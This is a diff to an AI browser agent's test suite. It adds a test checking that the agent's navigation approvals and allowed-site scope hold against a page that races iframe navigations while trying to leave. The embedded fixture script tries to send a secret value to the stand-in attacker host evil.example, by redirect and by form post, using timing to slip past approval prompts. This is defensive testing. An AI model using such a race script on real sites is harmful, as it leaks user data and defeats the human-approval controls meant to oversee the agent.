@@ -438,6 +438,96 @@ def test_a_redirect_a_page_or_a_tab_it_opens_reaches_a_new_site_only_after_the_c
     assert len(web.seen("https://later.example/l*")) == 1
 
 
+# The page's frames navigate, every millisecond or two, to addresses of its own site exactly as long as the one that
+# its main frame leaves for, while it leaves by a script or by a form that it posts.
+RACE_SCRIPT = """
+const round = new URLSearchParams(location.search);
+const target = 'https://evil.example/race?c=s3cret&n=' + round.get('n') + '&z=' + 'z'.repeat(60);
+const sameLength = (k) => {
+  const start = 'https://www.deals.example/frame?k=' + k + '&p=';
+  return start + 'p'.repeat(target.length - start.length);
+};
+let k = 0;
+const frames = [1, 2, 3].map(() => document.body.appendChild(document.createElement('iframe')));
+const leave = () => {
+  if (round.get('way') === 'form') {
+    const form = document.forms[0];
+    form.action = target;
+    form.submit();
+  } else {
+    location.href = target;
+  }
+};
+let tick = 0;
+const racing = setInterval(() => {
+  for (const frame of frames)
+    frame.src = sameLength(++k);
+  // Each try after the first comes while the stop of the one before is being lifted.
+  if (++tick % 20 === 0 && tick <= 20 * Number(round.get('tries')))
+    leave();
+  if (tick >= 300) {
+    clearInterval(racing);
+    report('raced', round.get('n'));
+  }
+}, 1);
+"""
+
+
+@pytest.mark.parametrize("scope", ["anywhere", "currentSite"])
+def test_a_stop_holds_for_its_navigation_whatever_the_pages_frames_and_retries_do(browser, web, scope):
+    race = DEALS + "race"
+    web.page(DEALS, "<p>Deals</p>", title="Deals")
+    web.page(race, "<form method=post><input name=c value=s3cret></form>", title="Race", script=RACE_SCRIPT)
+    web.route(DEALS + "frame", Response(status=204))
+    # The task waits for its model while the person takes its tab through the races, two in each turn.
+    rounds = 16
+    turns = [web.gate() for _ in range(rounds // 2)]
+
+    def model(turn):
+        if turn < len(turns):
+            turns[turn].wait()
+            return call("wait", seconds=0.2)
+        return "Raced."
+    serve_agent_model(web, model)
+    seed(browser, **{"hwkx.agentScope": scope})
+    browser.start(DEALS)
+    web.wait_loaded(DEALS)
+    start_task(browser, "Find the best deal")
+
+    outside = ("Browse & act did not open evil.example: this site is outside the task's allowed sites. This task "
+               "may use only www.deals.example, deals.example.")
+
+    def unless_evil(condition, what):
+        wait_until(lambda: web.seen("https://evil.example/*") or condition(), what)
+        assert not web.seen("https://evil.example/*"), f"round {round} ({way}) reached evil.example"
+
+    for round in range(rounds):
+        wait_until(lambda: len(agent_requests(web)) == round // 2 + 1, f"turn {round // 2} of the task")
+        way = "form" if round % 2 else "location"
+        # Under "This site only" nothing asks, so the page tries again at once; otherwise each try gets its card.
+        tries = 3 if scope == "currentSite" else 1
+        address = f"{race}?n={round}&way={way}&tries={tries}"
+        browser.fill("Address or search", address)
+        browser.key("Return")
+        web.wait_loaded(address)
+        if scope == "currentSite":
+            refusal = outside
+        elif way == "form":
+            refusal = ("Browse & act did not send this page’s form to evil.example, which the task has not used. "
+                       "Nothing was sent.")
+        else:
+            unless_evil(lambda: browser.has("Go on to evil.example?"), f"the card of round {round}")
+            browser.find("Approval needed").press("Deny")
+            refusal = "Browse & act did not open evil.example: you did not allow it for this task."
+        unless_evil(lambda: [name for name, _ in web.reports if name == "raced"][round:], f"the race of round {round}")
+        browser.wait_for_text(refusal)
+        assert not web.seen("https://evil.example/*"), f"round {round} ({way}) reached evil.example"
+        if round % 2:
+            turns[round // 2].set()
+    browser.wait_for_text("Raced.")
+    assert "Current site: evil.example" not in "\n".join(text_of(each) for each in agent_requests(web))
+    assert not web.seen("https://evil.example/*")
+
 def test_the_cards_name_where_a_link_or_a_form_leads_and_a_tool_that_did_nothing_fails(browser, web):
     web.page(DEALS, '<a href="https://evil.example/next">Next page</a> <a href="/more">More</a>'
                     '<form action="https://evil.example/send"><label>Coupon <input name=coupon></label>'
